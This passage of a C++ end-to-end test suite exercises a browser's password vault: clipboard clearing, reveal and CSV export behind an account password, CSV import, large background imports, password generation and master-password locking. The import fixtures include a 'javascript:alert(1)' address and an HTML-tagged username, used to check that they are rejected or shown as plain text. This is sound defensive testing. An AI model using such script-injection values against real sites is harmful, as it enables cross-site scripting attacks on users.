  ASSERT_TRUE(eventually(*p, [](const json& s) { return s["status"] == "Хранилище паролей создано."; }));
  const std::string origin = site.url("").substr(0, site.url("").size() - 1);
  command(*p, {{"cmd", "vaultSave"}, {"origin", origin}, {"username", "ann"}, {"password", "copied-pass-7"}});
  command(*p, {{"cmd", "closePanel"}});
  type_address(*p, site.typed("login"));
  ASSERT_TRUE(eventually(*p, [&](const json& s) { return active(s)["url"] == site.url("login"); }));

  ASSERT_TRUE(press_free(*p, testid("pw-key")));
  ASSERT_TRUE(press_free(*p, testid("pwmenu-copy")));
  type_into(*p, "pw-proof", kAccountPassword);
  key("Return");
  ASSERT_TRUE(wait_ui(*p, "document.querySelector('[data-testid=pw-copied]').textContent==='Пароль скопирован.'"));
  command(*p, {{"cmd", "closePanel"}});
  ASSERT_TRUE(eventually(*p, [](const json& s) { return s["open_panel"].is_null(); }));

  // Pasted into the address field by keys.
  const std::string field = "document.querySelector('[data-testid=address]')";
  ASSERT_TRUE(press_free(*p, testid("address")));
  ASSERT_TRUE(wait_ui(*p, "document.activeElement===" + field));
  ASSERT_TRUE(wait_ui(*p, field + ".select(),true"));
  chord({"Control_L", "v"});
  ASSERT_TRUE(wait_ui(*p, field + ".value==='copied-pass-7'")) << ui(*p, field + ".value");
  finish(*p);
}

// A password copied from the panel leaves the real clipboard once the hold
// time (shortened by the test after the copy) has passed; a clipboard the
// user has filled with something else since is left alone.
TEST_F(PasswordsE2e, ACopiedPasswordLeavesTheClipboardUnlessSomethingElseWasCopiedSince) {
  AccountStandIn account;
  const std::string field = "document.querySelector('[data-testid=pw-never-site]')";
  // What Ctrl+V puts into the empty never-list field, closed by a typed "!"
  // so the paste is known to have landed.
  const auto pasted = [&](testing::LumraProcess& p) {
    EXPECT_TRUE(wait_ui(p, field + ".value='',true"));
    EXPECT_TRUE(press_free(p, testid("pw-never-site")));
    EXPECT_TRUE(wait_ui(p, "document.activeElement===" + field));
    chord({"Control_L", "v"});
    keys("!");
    EXPECT_TRUE(wait_ui(p, field + ".value.endsWith('!')"));
    return ui(p, field + ".value");
  };
  for (const bool copied_since : {false, true}) {
    SCOPED_TRACE(copied_since ? "something else copied since" : "nothing copied since");
    auto p = start(account.args());
    if (!copied_since) {
      command(*p, {{"cmd", "vaultCreate"}, {"password", ""}, {"repeat", ""}});
      ASSERT_TRUE(eventually(*p, [](const json& s) { return s["status"] == "Хранилище паролей создано."; }));
      command(*p, {{"cmd", "vaultSave"}, {"origin", "https://a.test"}, {"username", "ann"}, {"password", "clip-pass-1"}});
    } else {
      command(*p, {{"cmd", "panel"}, {"name", "passwords"}});
    }
    ASSERT_TRUE(wait_ui(*p, "document.querySelectorAll('[data-testid=pw-row]').length===1"));
    ASSERT_TRUE(press_free(*p, testid("pw-copy")));
    type_into(*p, "pw-proof", kAccountPassword);
    key("Return");
    ASSERT_TRUE(wait_ui(*p, "document.querySelector('[data-testid=pw-copied]').textContent==='Пароль скопирован.'"));
    EXPECT_EQ(pasted(*p), "clip-pass-1!");
    if (copied_since) {
      ASSERT_TRUE(wait_ui(*p, field + ".value='',true"));
      keys("other-text");
      ASSERT_TRUE(wait_ui(*p, field + ".value==='other-text'"));
      chord({"Control_L", "a"});
      chord({"Control_L", "c"});
      // Keys land in order: once the next one shows, the copy is done.
      key("End");
      keys("?");
      ASSERT_TRUE(wait_ui(*p, field + ".value==='other-text?'"));
      EXPECT_EQ(pasted(*p), "other-text!");
    }
    ASSERT_EQ(ask(*p, {{"op", "clipboardHold"}, {"ms", 0}})["ok"], true);
    if (copied_since) {
      ASSERT_TRUE(wait_log("скопированный пароль уже заменён"));
      EXPECT_EQ(pasted(*p), "other-text!");
    } else {
      ASSERT_TRUE(eventually(*p, [](const json& s) { return s["status"] == "Скопированный пароль убран из буфера обмена."; }))
          << state(*p)["status"];
      EXPECT_EQ(pasted(*p), "!");
    }
    finish(*p);
  }
}

// Without a master password the system account's password lets a password
// show and the vault leave as a CSV file through the save dialog.
TEST_F(PasswordsE2e, TheAccountPasswordRevealsAPasswordAndExportsTheVault) {
  AccountStandIn account;
  testing::TempDir out;
  auto p = start(account.args());
  command(*p, {{"cmd", "vaultCreate"}, {"password", ""}, {"repeat", ""}});
  ASSERT_TRUE(eventually(*p, [](const json& s) { return s["status"] == "Хранилище паролей создано."; }));
  command(*p, {{"cmd", "vaultSave"}, {"origin", "https://a.test"}, {"username", "ann"}, {"password", "s3cret, \"pass\""}});
  ASSERT_TRUE(wait_ui(*p, "document.querySelectorAll('[data-testid=pw-row]').length===1"));

  // A wrong account password shows nothing.
  ASSERT_TRUE(press_free(*p, testid("pw-reveal")));
  type_into(*p, "pw-proof", "not it");
  key("Return");
  ASSERT_TRUE(wait_ui(*p, "document.querySelector('[data-testid=pw-error]').textContent==='Неверный пароль учётной записи.'"));
  EXPECT_EQ(ui(*p, "document.querySelector('[data-testid=pw-password]')"), nullptr);

  ASSERT_TRUE(press_free(*p, testid("pw-reveal")));
  type_into(*p, "pw-proof", kAccountPassword);
  key("Return");
  ASSERT_TRUE(wait_ui(*p, "document.querySelector('[data-testid=pw-password]')&&"
                          "document.querySelector('[data-testid=pw-password]').textContent==='s3cret, \"pass\"'"));
  // The shown password copies at once.
  ASSERT_TRUE(press_free(*p, testid("pw-copy")));
  ASSERT_TRUE(wait_ui(*p, "document.querySelector('[data-testid=pw-copied]').textContent==='Пароль скопирован.'"));
  ASSERT_TRUE(press_free(*p, testid("pw-hide")));
  ASSERT_TRUE(wait_ui(*p, "document.querySelector('[data-testid=pw-password]')===null"));
  // Pasted by keys into the panel's own field for a never-save site.
  const std::string field = "document.querySelector('[data-testid=pw-never-site]')";
  ASSERT_TRUE(press_free(*p, testid("pw-never-site")));
  ASSERT_TRUE(wait_ui(*p, "document.activeElement===" + field));
  chord({"Control_L", "v"});
  ASSERT_TRUE(wait_ui(*p, field + ".value==='s3cret, \"pass\"'")) << ui(*p, field + ".value");
  ASSERT_TRUE(wait_ui(*p, field + ".value='',true"));

  ASSERT_TRUE(press_free(*p, testid("pw-export")));
  type_into(*p, "pw-proof", kAccountPassword);
  key("Return");
  const auto target = out / "moved.csv";
  answer_file_dialog("Экспорт паролей LUMRA", target);
  ASSERT_TRUE(eventually(*p, [&](const json& s) {
    return s["status"] == "Экспортировано 1 записей в " + target.string() + ". Файл не защищён — удали его после переноса.";
  })) << state(*p)["status"];
  const std::string text = read_text(target);
  EXPECT_NE(text.find("https://a.test"), std::string::npos) << text;
  EXPECT_NE(text.find("ann,\"s3cret, \"\"pass\"\"\""), std::string::npos) << text;
  struct stat info {};
  ASSERT_EQ(::stat(target.c_str(), &info), 0);
  EXPECT_EQ(info.st_mode & 0777, 0600u);
  finish(*p);
}

// Logins come in from a CSV file picked in the system's open dialog; a row
// already saved is skipped, and the names are drawn as text.
TEST_F(PasswordsE2e, ACsvFilePickedInTheDialogAddsItsLogins) {
  testing::TempDir in;
  const auto file = in / "logins.csv";
  std::ofstream(file) << "name,url,username,password\n"
                         "Почта,https://mail.test/login,<i>ann</i>,pass-one-1\n"
                         "Форум,forum.test,bob,\"pass, two\"\n"
                         "Старое,https://a.test,ann,abcdefgh1\n";
  auto p = start();
  vault_with(*p, "https://a.test", "ann", "abcdefgh1");

  ASSERT_TRUE(press_free(*p, testid("pw-import")));
  answer_file_dialog("Импорт паролей из CSV", file, true);
  ASSERT_TRUE(eventually(*p, [](const json& s) { return s["status"] == "Импортировано 2, пропущено 1."; }))
      << state(*p)["status"];
  // The dialog took the focus and the panel closed with it: the menu opens it again.
  ASSERT_TRUE(press_free(*p, testid("menu")));
  ASSERT_TRUE(press_free(*p, testid("menu-passwords")));
  ASSERT_TRUE(wait_ui(*p, "document.querySelectorAll('[data-testid=pw-row]').length===3"));
  EXPECT_EQ(ui(*p, "document.querySelectorAll('[data-testid=pw-row] i').length"), 0);
  EXPECT_EQ(ui(*p, "[...document.querySelectorAll('[data-testid=pw-row] .row-sub')].some(function(e){"
                   "return e.textContent.startsWith('<i>ann</i> · https://mail.test')})"),
            true);
  finish(*p);
}

// The import panel's password section takes a CSV file picked in the
// system's open dialog: a saved site and user name get the file's password,
// new ones are added, and a row whose address is no web address is skipped.
TEST_F(PasswordsE2e, TheImportPanelTakesPasswordsFromACsvFile) {
  testing::TempDir in;
  const auto file = in / "exported.csv";
  std::ofstream(file) << "\xEF\xBB\xBFname,url,username,password\n"
                         "A,https://a.test/login,ann,new-pass-2\n"
                         "B,b.test,bob,bob-pass-1\n"
                         "X,javascript:alert(1),eve,eve-pass-1\n";
  auto p = start();
  vault_with(*p, "https://a.test", "ann", "old-pass-1");
  command(*p, {{"cmd", "closePanel"}});
  ASSERT_TRUE(eventually(*p, [](const json& s) { return s["open_panel"].is_null(); }));

  ASSERT_TRUE(press_free(*p, testid("menu")));
  ASSERT_TRUE(press_free(*p, testid("menu-import")));
  ASSERT_TRUE(wait_ui(*p, shown(testid("import-passwords"))));
  ASSERT_TRUE(press_free(*p, testid("import-passwords-run")));
  answer_file_dialog("Импорт паролей из CSV", file, true);
  ASSERT_TRUE(eventually(*p, [](const json& s) {
    return s["status"] == "Пароли: +1, обновлено 1, пропущено 1. Удали CSV-файл.";
  })) << state(*p)["status"];

  ASSERT_TRUE(press_free(*p, testid("menu")));
  ASSERT_TRUE(press_free(*p, testid("menu-passwords")));
  ASSERT_TRUE(wait_ui(*p, "document.querySelectorAll('[data-testid=pw-row]').length===2"));
  EXPECT_EQ(ui(*p, "[...document.querySelectorAll('[data-testid=pw-row] .row-sub')].map(function(e){"
                   "return e.textContent.split(' · ')[1]}).filter(Boolean).sort().join(',')"),
            "https://a.test,https://b.test");
  finish(*p);
}

// A password export this large took seconds to seal and write on the main
// thread: the window answers a click while it is written, quitting waits for
// the write, and the next start finds every row.
TEST_F(PasswordsE2e, TheWindowAnswersWhileALargeImportIsSavedAndEveryRowSurvivesARestart) {
  constexpr int kRows = 20'000;
  testing::TempDir in;
  const auto file = in / "large.csv";
  {
    std::ofstream out(file);
    out << "name,url,username,password\n";
    for (int i = 0; i < kRows; ++i) out << "Сайт " << i << ",https://s" << i << ".test,user" << i << ",pass-" << i << "\n";
  }
  auto p = start();
  ASSERT_TRUE(wait_ui(*p, shown(testid("new-tab"))));
  command(*p, {{"cmd", "vaultCreate"}, {"password", ""}, {"repeat", ""}});
  ASSERT_TRUE(eventually(*p, [](const json& s) { return s["status"] == "Хранилище паролей создано."; }));
  command(*p, {{"cmd", "closePanel"}});
  ASSERT_TRUE(eventually(*p, [](const json& s) { return s["open_panel"].is_null(); }));

  // The save is held at its start, so the click below surely lands while
  // it runs; the pushes made meanwhile are the ones that once cost seconds.
  ASSERT_EQ(ask(*p, {{"op", "holdVaultSaves"}, {"hold", true}})["ok"], true);
  ASSERT_TRUE(press_free(*p, testid("menu")));
  ASSERT_TRUE(press_free(*p, testid("menu-import")));
  ASSERT_TRUE(press_free(*p, testid("import-passwords-run")));
  answer_file_dialog("Импорт паролей из CSV", file, true);
  const std::regex saving("^Сохранение паролей(…|: [0-9]+ из " + std::to_string(kRows) + "…)$");
  const bool save_seen =
      eventually(*p, [&](const json& s) { return std::regex_match(s["status"].get<std::string>(), saving); });
  if (!save_seen) ask(*p, {{"op", "holdVaultSaves"}, {"hold", false}});
  ASSERT_TRUE(save_seen) << state(*p)["status"];

  // A new tab by a real click, in the core and in the strip, while the
  // rows wait to be written.
  const bool pressed = press_free(*p, testid("new-tab"));
  const bool in_core = pressed && eventually(*p, [](const json& s) { return s["tabs"].size() == 2; });
  const bool in_strip = in_core && wait_ui(*p, "document.querySelectorAll('[data-testid=tab]').length===2");
  const json during = state(*p);
  ASSERT_EQ(ask(*p, {{"op", "holdVaultSaves"}, {"hold", false}})["ok"], true);
  EXPECT_TRUE(pressed && in_core && in_strip) << pressed << in_core << in_strip;
  EXPECT_EQ(during["import_running"], true);
  EXPECT_TRUE(std::regex_match(during["status"].get<std::string>(), saving)) << during["status"];

  // The end, however long the loaded machine takes for it.
  const std::string done = "Пароли: +" + std::to_string(kRows) + ", обновлено 0, пропущено 0. Удали CSV-файл.";
  const auto deadline = std::chrono::steady_clock::now() + std::chrono::minutes(4);
  json last = state(*p);
  while (std::regex_match(last["status"].get<std::string>(), saving) && std::chrono::steady_clock::now() < deadline) {
    std::this_thread::sleep_for(200ms);
    last = state(*p);
  }
  ASSERT_EQ(last["status"], done);

  // The panel opened by clicks counts every login, draws a page of rows,
  // and its search reaches a login far down the list.
  ASSERT_TRUE(press_free(*p, testid("menu")));
  ASSERT_TRUE(press_free(*p, testid("menu-passwords")));
  const std::string rows = "document.querySelectorAll('[data-testid=pw-row]').length";
  const std::string more = "document.querySelector('[data-testid=pw-more]')";
  EXPECT_TRUE(wait_ui(*p, "document.querySelector('[data-testid=pw-summary]').textContent.startsWith('Записей: " +
                              std::to_string(kRows) + " ')"))
      << ui(*p, "document.querySelector('[data-testid=pw-summary]').textContent");
  EXPECT_TRUE(wait_ui(*p, rows + "===500 && !" + more + ".hidden && " + more +
                              ".textContent==='Показаны первые 500 из " + std::to_string(kRows) + " — уточните поиск.'"))
      << ui(*p, rows) << ui(*p, more + ".textContent");
  type_into(*p, "pw-search", "user19999");
  EXPECT_TRUE(wait_ui(*p, rows + "===1 && " + more + ".hidden")) << ui(*p, rows);
  EXPECT_TRUE(wait_ui(*p, "document.querySelector('[data-testid=pw-row]').textContent.includes('s19999.test')"));

  // That one login deleted by clicks: its row alone leaves the disk, and
  // the window takes the next click.
  ASSERT_TRUE(press_free(*p, "[data-testid=pw-row] [data-testid=pw-delete]"));
  ASSERT_TRUE(wait_ui(*p, shown(".dialog-actions .btn.primary")));
  ASSERT_TRUE(press_free(*p, ".dialog-actions .btn.primary"));
  EXPECT_TRUE(eventually(*p, [](const json& s) { return s["status"] == "Пароль удалён. Можно отменить."; }))
      << state(*p)["status"];
  ASSERT_TRUE(press_free(*p, testid("new-tab")));
  EXPECT_TRUE(eventually(*p, [](const json& s) { return s["tabs"].size() == 3; }));
  finish(*p);

  auto again = start();
  command(*again, {{"cmd", "vaultUnlock"}, {"password", ""}});
  EXPECT_TRUE(eventually(*again, [](const json& s) { return s["status"] == "Хранилище открыто."; }));
  // The logins reach the page only with a password panel open.
  EXPECT_TRUE(ui(*again, "window.__lumraState().vault||null").is_null());
  ASSERT_TRUE(press_free(*again, testid("menu")));
  ASSERT_TRUE(press_free(*again, testid("menu-passwords")));
  EXPECT_TRUE(wait_ui(*again, "(window.__lumraState().vault||{}).count===" + std::to_string(kRows - 1)))
      << ui(*again, "(window.__lumraState().vault||{}).count");
  finish(*again);
}

// The password panel's import reads and matches the file on a thread of its
// own and saves on another: a click on another control is answered while
// it runs, and the logins then show in the list.
TEST_F(PasswordsE2e, ThePasswordPanelsImportLeavesTheWindowFreeAndItsLoginsShowInTheList) {
  constexpr int kRows = 10'000;
  testing::TempDir in;
  const auto file = in / "many.csv";
  {
    std::ofstream out(file);
    out << "name,url,username,password\n";
    for (int i = 0; i < kRows; ++i) out << "Сайт " << i << ",https://m" << i << ".test,user" << i << ",pass-" << i << "\n";
  }
  auto p = start();
  ASSERT_TRUE(wait_ui(*p, shown(testid("new-tab"))));
  command(*p, {{"cmd", "vaultCreate"}, {"password", ""}, {"repeat", ""}});
  ASSERT_TRUE(eventually(*p, [](const json& s) { return s["status"] == "Хранилище паролей создано."; }));
  ASSERT_TRUE(wait_ui(*p, shown(testid("pw-import"))));

  // The save is held, so the import surely still runs when the click lands.
  ASSERT_EQ(ask(*p, {{"op", "holdVaultSaves"}, {"hold", true}})["ok"], true);
  ASSERT_TRUE(press_free(*p, testid("pw-import")));
  answer_file_dialog("Импорт паролей из CSV", file, true);
  const std::regex running("^(Импорт паролей|Сохранение паролей)(…|: [0-9]+ из [0-9]+…)$");
  const bool seen = eventually(*p, [&](const json& s) { return std::regex_match(s["status"].get<std::string>(), running); });
  const bool pressed = seen && press_free(*p, testid("new-tab"));
  const bool in_strip = pressed && wait_ui(*p, "document.querySelectorAll('[data-testid=tab]').length===2");
  const json during = state(*p);
  ASSERT_EQ(ask(*p, {{"op", "holdVaultSaves"}, {"hold", false}})["ok"], true);
  ASSERT_TRUE(seen) << state(*p)["status"];
  EXPECT_TRUE(pressed && in_strip) << pressed << in_strip;
  EXPECT_EQ(during["import_running"], true);

  const std::string done = "Импортировано " + std::to_string(kRows) + ", пропущено 0.";
  const auto deadline = std::chrono::steady_clock::now() + std::chrono::minutes(4);
  json last = state(*p);
  while (last["status"] != done && std::chrono::steady_clock::now() < deadline) {
    std::this_thread::sleep_for(200ms);
    last = state(*p);
  }
  ASSERT_EQ(last["status"], done);

  ASSERT_TRUE(press_free(*p, testid("menu")));
  ASSERT_TRUE(press_free(*p, testid("menu-passwords")));
  EXPECT_TRUE(wait_ui(*p, "document.querySelector('[data-testid=pw-summary]').textContent.startsWith('Записей: " +
                              std::to_string(kRows) + " ')"))
      << ui(*p, "document.querySelector('[data-testid=pw-summary]').textContent");
  type_into(*p, "pw-search", "user9999");
  const std::string rows = "document.querySelectorAll('[data-testid=pw-row]')";
  EXPECT_TRUE(wait_ui(*p, rows + ".length===1 && " + rows + "[0].textContent.includes('m9999.test')"))
      << ui(*p, rows + ".length");
  finish(*p);
}

// The panel makes a password of the chosen length from its alphabet, shows
// it, and saves it with the login.
TEST_F(PasswordsE2e, AGeneratedPasswordIsShownAndSaved) {
  auto p = start();
  command(*p, {{"cmd", "vaultCreate"}, {"password", ""}, {"repeat", ""}});
  ASSERT_TRUE(eventually(*p, [](const json& s) { return s["status"] == "Хранилище паролей создано."; }));
  type_into(*p, "pw-site", "gen.test");
  type_into(*p, "pw-user", "gena");
  ASSERT_TRUE(wait_ui(*p, "(function(){var s=document.querySelector('[data-testid=pw-gen-length]');"
                          "s.value='32';return s.value==='32';})()"));
  ASSERT_TRUE(press_free(*p, testid("pw-generate")));
  const std::string pass = "document.querySelector('[data-testid=pw-pass]')";
  ASSERT_TRUE(wait_ui(*p, pass + ".type==='text'&&/^[A-HJ-NP-Za-km-z2-9!@#$%^&*=+_-]{32}$/.test(" + pass + ".value)"))
      << ui(*p, pass + ".value");
  ASSERT_TRUE(press_free(*p, testid("pw-add")));
  ASSERT_TRUE(eventually(*p, [](const json& s) { return s["status"] == "Пароль для https://gen.test сохранён."; }))
      << state(*p)["status"];
  ASSERT_TRUE(wait_ui(*p, "document.querySelectorAll('[data-testid=pw-row]').length===1"));
  EXPECT_EQ(ui(*p, "document.querySelector('[data-testid=pw-strength]').textContent"), "сильный");
  EXPECT_EQ(ui(*p, pass + ".value===''&&" + pass + ".type==='password'"), true);
  finish(*p);
}

// A login edited in its dialog, ticked rows deleted together, and at last
// the whole vault deleted from the disk.
TEST_F(PasswordsE2e, ThePanelEditsALoginDeletesTickedRowsAndDeletesTheVault) {
  auto p = start();
  command(*p, {{"cmd", "vaultCreate"}, {"password", ""}, {"repeat", ""}});
  ASSERT_TRUE(eventually(*p, [](const json& s) { return s["status"] == "Хранилище паролей создано."; }));
  for (const auto& [site, user] : {std::pair{"https://a.test", "ann"}, {"https://b.test", "bob"}, {"https://c.test", "cat"}}) {
    command(*p, {{"cmd", "vaultSave"}, {"origin", site}, {"username", user}, {"password", std::string(user) + "-pass-1"}});
  }
  ASSERT_TRUE(wait_ui(*p, "document.querySelectorAll('[data-testid=pw-row]').length===3"));
  const auto row = [](const std::string& user) {
    return "[...document.querySelectorAll('[data-testid=pw-row]')].find(function(r){"
           "return r.querySelector('.row-sub').textContent.startsWith(" + json(user + " · ").dump() + ")})";
  };
  const auto in_row = [&](const std::string& user, const std::string& id) {
    const json rid = ui(*p, row(user) + ".dataset.id");
    return "[data-testid=pw-row][data-id='" + rid.get<std::string>() + "'] " + testid(id);
  };

  ASSERT_TRUE(press_free(*p, in_row("ann", "pw-edit")));
  const std::string user = "document.querySelector('[data-testid=pw-edit-user]')";
  ASSERT_TRUE(wait_ui(*p, "document.activeElement===document.querySelector('[data-testid=pw-edit-site]')"));
  ASSERT_TRUE(wait_ui(*p, user + ".value==='ann'"));
  ASSERT_TRUE(press_free(*p, testid("pw-edit-user")));
  ASSERT_TRUE(wait_ui(*p, "document.activeElement===" + user));
  chord({"Control_L", "a"});
  keys("anna");
  ASSERT_TRUE(wait_ui(*p, user + ".value==='anna'"));
  key("Return");
  ASSERT_TRUE(eventually(*p, [](const json& s) { return s["status"] == "Пароль для https://a.test сохранён."; }))
      << state(*p)["status"];
  ASSERT_TRUE(wait_ui(*p, row("anna") + "!==undefined"));
  EXPECT_EQ(ui(*p, "document.querySelectorAll('[data-testid=pw-row]').length"), 3);

  // Each tick is seen before the next step: the button counts the ticks it holds.
  for (const char* who : {"bob", "cat"}) {
    const std::string tick = in_row(who, "pw-tick");
    ASSERT_TRUE(press_free(*p, tick));
    ASSERT_TRUE(wait_ui(*p, "document.querySelector(" + json(tick).dump() + ").checked")) << who;
  }
  ASSERT_TRUE(wait_ui(*p, "!document.querySelector('[data-testid=pw-delete-many]').disabled"));
  ASSERT_TRUE(press_free(*p, testid("pw-delete-many")));
  ASSERT_TRUE(wait_ui(*p, "document.querySelector('.dialog-form h3').textContent==="
                          "'Удалить выбранные записи (2)? Их можно вернуть кнопкой «Отменить».'"))
      << ui(*p, "(document.querySelector('.dialog-form h3')||{}).textContent||'no dialog'");
  ASSERT_TRUE(press_free(*p, ".dialog-actions .btn.primary"));
  ASSERT_TRUE(wait_ui(*p, "document.querySelectorAll('[data-testid=pw-row]').length===1"));
  EXPECT_EQ(state(*p)["status"], "Удалено 2 записей. Можно отменить.");
  EXPECT_EQ(ui(*p, row("anna") + "!==undefined"), true);

  ASSERT_TRUE(press_free(*p, testid("pw-reset")));
  ASSERT_TRUE(press_free(*p, ".dialog-actions .btn.primary"));
  ASSERT_TRUE(eventually(*p, [](const json& s) { return s["status"] == "Хранилище паролей удалено с этого ПК."; }))
      << state(*p)["status"];
  ASSERT_TRUE(wait_ui(*p, shown(testid("pw-create"))));
  for (const char* name : {"passwords.db", "passwords.key", "passwords.master"}) {
    EXPECT_FALSE(std::filesystem::exists(data() / name)) << name;
  }
  finish(*p);
}

// A master password set with the account's consent: the vault locks and
// opens again with it only.
TEST_F(PasswordsE2e, AMasterPasswordSetInThePanelLocksAndOpensTheVault) {
  AccountStandIn account;
  auto p = start(account.args());
  command(*p, {{"cmd", "vaultCreate"}, {"password", ""}, {"repeat", ""}});
  ASSERT_TRUE(eventually(*p, [](const json& s) { return s["status"] == "Хранилище паролей создано."; }));
  command(*p, {{"cmd", "vaultSave"}, {"origin", "https://a.test"}, {"username", "ann"}, {"password", "abcdefgh1"}});
  ASSERT_TRUE(wait_ui(*p, "document.querySelectorAll('[data-testid=pw-row]').length===1"));

  ASSERT_TRUE(press_free(*p, testid("pw-set-master")));
  type_into(*p, "pw-new-master", "master pass 2");
  type_into(*p, "pw-repeat-master", "master pass 2");
  type_into(*p, "pw-proof", kAccountPassword);
  key("Return");
  ASSERT_TRUE(eventually(*p, [](const json& s) { return s["status"] == "Основной пароль включён."; }))
      << state(*p)["status"];
  EXPECT_TRUE(std::filesystem::exists(data() / "passwords.master"));
  EXPECT_FALSE(std::filesystem::exists(data() / "passwords.key"));

  ASSERT_TRUE(press_free(*p, testid("pw-lock")));
  ASSERT_TRUE(wait_ui(*p, shown(testid("pw-unlock"))));
  type_into(*p, "pw-master", "master pass 1");
  key("Return");
  ASSERT_TRUE(wait_ui(*p, "document.querySelector('[data-testid=pw-error]').textContent!==''"));
  EXPECT_EQ(ui(*p, shown(testid("pw-row"))), false);
  type_into(*p, "pw-master", "master pass 2");
  key("Return");
  ASSERT_TRUE(wait_ui(*p, "document.querySelectorAll('[data-testid=pw-row]').length===1"));
  EXPECT_EQ(state(*p)["status"], "Хранилище открыто.");

  // Changed, then taken off: the user's account protects the vault again.
  ASSERT_TRUE(press_free(*p, testid("pw-change-master")));
  type_into(*p, "pw-old-master", "master pass 2");
  type_into(*p, "pw-new-master", "master pass 3");
  type_into(*p, "pw-repeat-master", "master pass 3");
  key("Return");
  ASSERT_TRUE(eventually(*p, [](const json& s) { return s["status"] == "Основной пароль изменён."; }))
      << state(*p)["status"];
  ASSERT_TRUE(press_free(*p, testid("pw-remove-master")));
  type_into(*p, "pw-old-master", "master pass 3");
  key("Return");
  ASSERT_TRUE(eventually(*p, [](const json& s) {
    return s["status"] == "Основной пароль отключён. Хранилище защищено учётной записью пользователя.";
  })) << state(*p)["status"];
  EXPECT_FALSE(std::filesystem::exists(data() / "passwords.master"));
  EXPECT_TRUE(std::filesystem::exists(data() / "passwords.key"));
  ASSERT_TRUE(wait_ui(*p, shown(testid("pw-set-master"))));
  finish(*p);
}

}  // namespace
}  // namespace lumra::e2e
